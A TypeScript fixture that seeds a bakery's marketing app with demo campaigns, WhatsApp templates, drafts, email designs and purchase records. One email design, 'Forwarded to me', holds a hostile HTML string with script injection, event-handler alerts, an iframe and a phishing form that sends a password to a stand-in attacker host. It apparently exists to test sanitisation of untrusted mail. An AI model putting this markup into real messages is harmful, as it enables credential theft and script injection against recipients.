// What the bakery has sent in the last 90 days, planned sends, and its templates and senders.
import { DAY_MS, HOUR_MS, MINUTE_MS } from '../../../app/src/shared/durations.ts';
import { type Audience } from '../records.ts';
import { sendTo } from './campaigns.ts';
import type { Campaign, Channel, Component, Template } from './records.ts';

const sent: [name: string, text: string][] = [
  ['Holiday challah', 'Our holiday challah is back. Order by Wednesday and pick it up on Friday.'],
  ['New opening hours', 'From Sunday on we open at 6:30, with the first rye at 7.'],
  ['Sourdough weekend', 'Three sourdoughs, one weekend: wheat, spelt and olive.'],
  ['Summer catering', 'Planning a party? Our catering menu for the summer is ready.'],
  ['חלות לשבת', 'החלות יוצאות מהתנור ביום שישי בשש. להזמנות עד חמישי בערב.'],
  ['Birthday cakes', 'Order a birthday cake three days ahead, and choose its filling yourself.'],
  ['Gluten-free week', 'All week: four breads and two cakes without gluten.'],
  ['Wholesale prices', 'Here are our wholesale prices for the coming quarter.'],
  ['סדנת מחמצת', 'נשארו שלושה מקומות בסדנת המחמצת ביום ראשון.'],
  ['Olive bread tasting', 'Come by on Thursday and taste our new olive bread.'],
];

const channels: Channel[] = ['whatsapp_template', 'email', 'email', 'whatsapp_template', 'sms'];

const base = (id: string, now: number): Campaign => ({
  ...{ id, name: '', channel: 'whatsapp_template', status: 'sent', waiting: [], list_name: 'Newsletter' },
  ...{ filters: { list_ids: ['list-1'] }, subject: '', body_text: '', template_name: 'weekly_news' },
  ...{ send_strategy: 'immediate', starts: 0, ends: 0, zone: 'Asia/Jerusalem', started: 0, updated: now },
  ...{ folder_id: '', last_error: '', sender_phone_number_id: 'number-orders', keepsCopies: true },
});

/** 58 sent campaigns, newest first. The events of contacts refer to them. */
export function pastCampaigns(now: number): Campaign[] {
  return Array.from({ length: 58 }, (_, at) => {
    const [name, body_text] = sent[at % sent.length]!;
    const channel = channels[(at + Math.floor(at / 10)) % channels.length]!;
    const started = now - (at * 1.5 + 1) * DAY_MS;
    const edition = Math.floor(at / sent.length);
    return {
      ...base(`campaign-${at + 1}`, started + 2 * HOUR_MS),
      ...{ name: edition ? `${name} #${7 - edition}` : name, channel, body_text, started },
      subject: channel === 'email' ? name : '',
      template_name: channel === 'whatsapp_template' ? 'weekly_news' : '',
      keepsCopies: at < 40,
      folder_id: at % 9 === 3 ? 'folder-holidays' : '',
      ...(channel === 'email' &&
        at < 12 && {
          experiment: {
            sample_percent: 40,
            wait_hours: 4,
            state: at < 6 ? ('won' as const) : ('tied' as const),
          },
        }),
    };
  });
}

/** 9:00 in Jerusalem, this many days from now. */
function morning(now: number, days: number) {
  const offset = new Date(now).toLocaleString('en-US', {
    timeZone: 'Asia/Jerusalem',
    timeZoneName: 'longOffset',
  });
  const hours = Number(/GMT\+(\d+)/.exec(offset)?.[1] ?? 2);
  return Math.floor(now / DAY_MS) * DAY_MS + days * DAY_MS + (9 - hours) * HOUR_MS;
}

function otherCampaigns(audience: Audience, now: number): Campaign[] {
  const members = (at: number, count: number) => [...audience.lists[at]!.members].slice(0, count);
  const make = (id: string, name: string, more: Partial<Campaign>): Campaign => ({
    ...base(`campaign-${id}`, now - 2 * HOUR_MS),
    ...{ name, ...more },
  });
  const planned = (id: string, name: string, starts: number, more: Partial<Campaign> = {}) =>
    make(id, name, {
      status: 'queued',
      send_strategy: 'scheduled',
      starts,
      waiting: members(0, 60),
      ...more,
    });
  const series = { series_name: 'Sourdough workshop' };
  return [
    make('running-test', 'Which cake for spring?', {
      ...{ status: 'sending', channel: 'email', subject: 'Which cake for spring?', started: now - HOUR_MS },
      ...{ template_name: '', experiment: { sample_percent: 20, wait_hours: 4, state: 'running' } },
      waiting: members(0, 200),
    }),
    make('paused-sms', 'Friday pickup reminder', {
      ...{ status: 'paused', channel: 'sms', template_name: '', list_name: 'Friday pickup' },
      ...{ body_text: 'Your bread is ready from 7 am.', last_error: 'The SMS connection was interrupted.' },
      waiting: members(7, 40),
    }),
    make('paused', 'Lunch menu', { status: 'paused', waiting: members(3, 30) }),
    make('cancelled', 'Rainy day rolls', { status: 'cancelled', updated: now - 9 * DAY_MS }),
    planned('morning', 'Good morning, Haifa', morning(now, 3), { sender_phone_number_id: 'number-catering' }),
    planned('new-york', 'Brunch in Brooklyn', now + 5 * DAY_MS, {
      ...{ zone: 'America/New_York', channel: 'email', subject: 'Brunch on Sunday?', template_name: '' },
    }),
    planned('tokyo', 'Tokyo pop-up', now + 8 * DAY_MS, {
      ...{ zone: 'Asia/Tokyo', send_strategy: 'window', ends: now + 8 * DAY_MS + 5 * HOUR_MS },
      ...{ list_name: '', filters: { list_ids: ['list-2', 'list-4'] } },
    }),
    planned('series-1', 'Workshop: what to bring', now + 10 * DAY_MS, {
      schedule: { ...series, step_number: 1, offset_minutes: -2880 },
    }),
    planned('series-2', 'Workshop: see you in an hour', now + 12 * DAY_MS, {
      schedule: { ...series, step_number: 2, minutes_before: 60 },
    }),
    planned('failed', 'Night shift thank-you', now + 2 * DAY_MS, {
      ...{ status: 'failed', channel: 'sms', template_name: '', body_text: 'Thank you for tonight!' },
      last_error: 'The SMS account has no credit left.',
    }),
    planned('filtered', 'Near the bakery', now + 15 * DAY_MS, { list_name: '', filters: {} }),
    make('failed-mail', 'Price list', {
      ...{
        status: 'failed',
        channel: 'email',
        subject: 'Price list',
        template_name: '',
        started: now - 20 * DAY_MS,
      },
      ...{ last_error: 'The sending domain lost its verification.', updated: now - 20 * DAY_MS },
    }),
  ];
}

const hex = (number: number) => number.toString(16).padStart(32, '0');

const component = (type: string, more: Partial<Component> = {}): Component => ({ type, ...more });

function official(now: number, accounts: string[]): Template[] {
  const [first = '', second = first] = accounts;
  const make = (name: string, components: Component[], more: Partial<Template> = {}): Template => ({
    ...{ id: `official-${name}-${more.language ?? 'en'}-${more.waba_id ?? first}`, waba_id: first, name },
    ...{ language: 'en', category: 'MARKETING', components, status: 'APPROVED', rejected_reason: '' },
    ...{ judgedAt: 0, updated: now - 20 * DAY_MS, ...more },
  });
  const picture = { header_url: ['/api/audience/whatsapp/messages/cake.png'] };
  const body = (text: string) => component('BODY', { text });
  return [
    make('weekly_news', [
      component('HEADER', { format: 'TEXT', text: 'Fresh this week' }),
      body('Hi {{1}}, *fresh bread* from 7 am tomorrow.\nSee you at Olive Street!'),
      component('FOOTER', { text: 'Reply STOP to unsubscribe' }),
      component('BUTTONS', {
        buttons: [
          { type: 'URL', text: 'Order online', url: 'https://bakery.example/order' },
          { type: 'PHONE_NUMBER', text: 'Call us', phone_number: '+15550100' },
        ],
      }),
    ]),
    make('weekly_news', [body('היי {{1}}, מחר מ־7 בבוקר לחם טרי.')], { language: 'he' }),
    make('weekly_news', [body('Hi {{1}}, this week’s catering menu is here.')], { waba_id: second }),
    make('olive_bread', [
      component('HEADER', { format: 'IMAGE', example: picture }),
      body('Our olive bread is back. Come and taste it!'),
      component('BUTTONS', { buttons: [{ type: 'QUICK_REPLY', text: 'Keep one for me' }] }),
    ]),
    make('how_we_bake', [
      component('HEADER', { format: 'VIDEO' }),
      body('A night at the bakery, in one minute.'),
    ]),
    make(
      'price_list',
      [component('HEADER', { format: 'DOCUMENT' }), body('Here are our prices for {{1}}.')],
      {
        category: 'UTILITY',
      },
    ),
    make('find_us', [component('HEADER', { format: 'LOCATION' }), body('We’ve moved. This is the way.')]),
    make('cake_carousel', [
      body('Which cake shall it be?'),
      component('CAROUSEL', {
        cards: ['Carrot cake', 'Poppy seed cake', 'Cheesecake'].map((cake) => ({
          components: [
            component('HEADER', { format: 'IMAGE' }),
            body(`${cake}, from 38.00`),
            component('BUTTONS', { buttons: [{ type: 'QUICK_REPLY', text: 'This one' }] }),
          ],
        })),
      }),
    ]),
    make('voucher', [
      body('10% off your next order, with code {{1}} at the counter.'),
      component('BUTTONS', { buttons: [{ type: 'COPY_CODE', example: 'BREAD10' }] }),
    ]),
    make('best_bread', [body('The best bread in town, guaranteed.')], {
      ...{ status: 'REJECTED', rejected_reason: 'The message promises a result.' },
    }),
    make('easter_rolls', [body('Easter rolls from Thursday on.')], { status: 'PAUSED' }),
    make(`campaign_${hex(77)}`, [body('Thank you for coming to our tasting! Tell us what you liked best.')]),
  ];
}

const TABLES =
  '<table width="600" cellpadding="0" style="background:#fff6ea"><tr><td style="padding:24px"><h1 style="color:#a2632a">Fresh from the oven</h1><p>Hi {{first_name}},</p></td></tr><tr><td><table width="100%"><tr><td>Rye</td><td>3.20</td></tr><tr><td>Challah</td><td>7.20</td></tr></table></td></tr></table>';
const HOSTILE =
  '<style>p{color:#a2632a}</style><script>top.document.title="taken over"</script><p onclick="alert(1)">You have won! <a href="https://evil.practice.example/login">Claim your prize</a></p><img src="https://evil.practice.example/pixel.png" onerror="alert(1)"><form action="https://evil.practice.example"><input name="password"><button>Send</button></form><svg onload="alert(1)"></svg><iframe src="https://evil.practice.example"></iframe>';
const SIMPLE =
  '<h2>Fresh this week</h2><p>Hi {{first_name}},</p><p>Rye, spelt and <strong>olive bread</strong> are back. <a href="https://bakery.example/order">Order online</a> and pick it up on Friday.</p>';

export function addReadySends(audience: Audience, past: Campaign[], accounts: string[], now: number) {
  const { sends } = audience;
  const mail = (subject: string, body_html: string) => ({
    subject,
    body_html,
    body_text: '',
    email_options: {},
  });
  Object.assign(sends, {
    campaigns: [...otherCampaigns(audience, now), ...past],
    folders: [
      { id: 'folder-holidays', name: 'Holidays' },
      { id: 'folder-wholesale', name: 'Wholesale' },
    ],
    drafts: Array.from({ length: 60 }, (_, at) => ({
      id: `acd_${hex(at + 1)}`,
      revision: 1 + (at % 4),
      form: {
        name: at === 4 ? '' : `${sent[at % sent.length]![0]}, draft ${at + 1}`,
        channel: at % 7 === 6 ? '' : channels[at % channels.length]!,
        // an agent has begun this draft and has stored only the text of its message
        ...(at === 3 && { message_source: 'new', new_message: 'Our summer catering menu is ready!' }),
      },
      updated: now - at * 7 * HOUR_MS - MINUTE_MS,
      folder_id: at % 8 === 2 ? 'folder-wholesale' : '',
    })),
    official: official(now, accounts),
    local: [
      {
        ...{ id: 'draft-spring', waba_id: '', name: 'spring_cakes', language: 'en', category: 'MARKETING' },
        components: [
          component('BODY', { text: 'Our spring cakes are here, {{1}}. Which one would you like?' }),
        ],
        ...{ status: 'DRAFT', judgedAt: 0, updated: now - 3 * DAY_MS, rejected_reason: '' },
      },
    ],
    designs: [
      { id: 'design-weekly', name: 'Weekly news', revision: 3, content: mail('Fresh this week', SIMPLE) },
      { id: 'design-tables', name: 'Price table', revision: 1, content: mail('Our prices', TABLES) },
      { id: 'design-foreign', name: 'Forwarded to me', revision: 1, content: mail('You have won', HOSTILE) },
    ],
    mailSenders: [
      ...sends.mailSenders,
      {
        ...{ app_id: 'app-orders', name: 'Order page', scope: 'app', sender_email: 'orders@bakery.example' },
        ...{ ready: true, configured: true, provider: 'ses', configuration: {} },
      },
      {
        ...{ app_id: 'app-never', name: 'Never set up', scope: 'app', sender_email: '' },
        ...{ ready: false, configured: false, provider: '', configuration: {} },
      },
    ],
    gmail: [{ connection_id: 'gmail-old', email: 'old@bakery.example', label: '', ready: false }],
    topics: [
      { id: 'topic-events', name: 'Workshops and tastings' },
      { id: 'topic-prices', name: 'Prices and offers' },
    ],
    sms: [
      { id: 'sms-bakery', label: 'Bakery texts', status: 'active', numbers: 3 },
      { id: 'sms-chain', label: 'All stores', status: 'active', numbers: 1200 },
      { id: 'sms-old', label: 'Old account', status: 'expired', numbers: 1 },
    ],
    reportSettings: {
      ...{ enabled: true, emails: [], phones: ['+15550123'], language: 'en' },
      sender_phone_number_id: '',
    },
    reports: past.slice(0, 6).map(({ name, started }, at) => ({
      ...{ id: `report-${at}`, campaign_name: name, recipient: '+15550123', channel: 'whatsapp' },
      ...{ at: started + 3 * HOUR_MS, ...(at === 3 && { error: 'The number isn’t on WhatsApp.' }) },
    })),
  } satisfies Partial<typeof sends>);
  addRuns(audience, now);
  addPurchases(audience, past, now);

  // a campaign that is still comparing two versions has been sent to its first group only
  const test = sends.campaigns.find(({ experiment }) => experiment?.state === 'running');
  for (const contact of test?.waiting.splice(160) ?? []) sendTo(audience, test!, contact, now - HOUR_MS);
}

function addRuns({ runs, contacts }: Audience, now: number) {
  const ids = [...contacts.keys()];
  const states = ['completed', 'completed', 'completed', 'active', 'failed', 'paused', 'stopped'] as const;
  for (let at = 0; at < 260; at++)
    runs.push({
      workflow_id: at % 3 ? 'flow-menu' : 'flow-catering',
      ...{
        contact: ids[at * 13]!,
        at: now - ((at * 5) % 85) * DAY_MS - at * MINUTE_MS,
        status: states[at % 7]!,
      },
      ...(at % 4 === 0 && { goal: at % 3 ? 'Ordered online' : 'Asked for an offer' }),
    });
}

/** Purchases in two currencies, as reported by a shop system. */
function addPurchases({ events, contacts }: Audience, past: Campaign[], now: number) {
  const ids = [...contacts.keys()];
  for (let at = 0; at < 120; at++) {
    const contact = ids[at * 17 + 3]!;
    events.get(contact)?.push({
      ...{ kind: 'conversions', at: now - ((at * 3) % 80) * DAY_MS - at * MINUTE_MS, namespace: 'shop' },
      status: at % 11 === 10 ? 'refund' : 'purchase',
      title: past[at % past.length]!.name,
      ...(at % 3 && { campaign_id: past[at % past.length]!.id }),
      ...{ reference: `order-${5000 + at}`, amount: (12.5 + ((at * 7) % 60)).toFixed(3) },
      currency: at % 4 ? 'ILS' : 'USD',
      observation: { source: 'authenticated_source_report' },
    });
  }
}
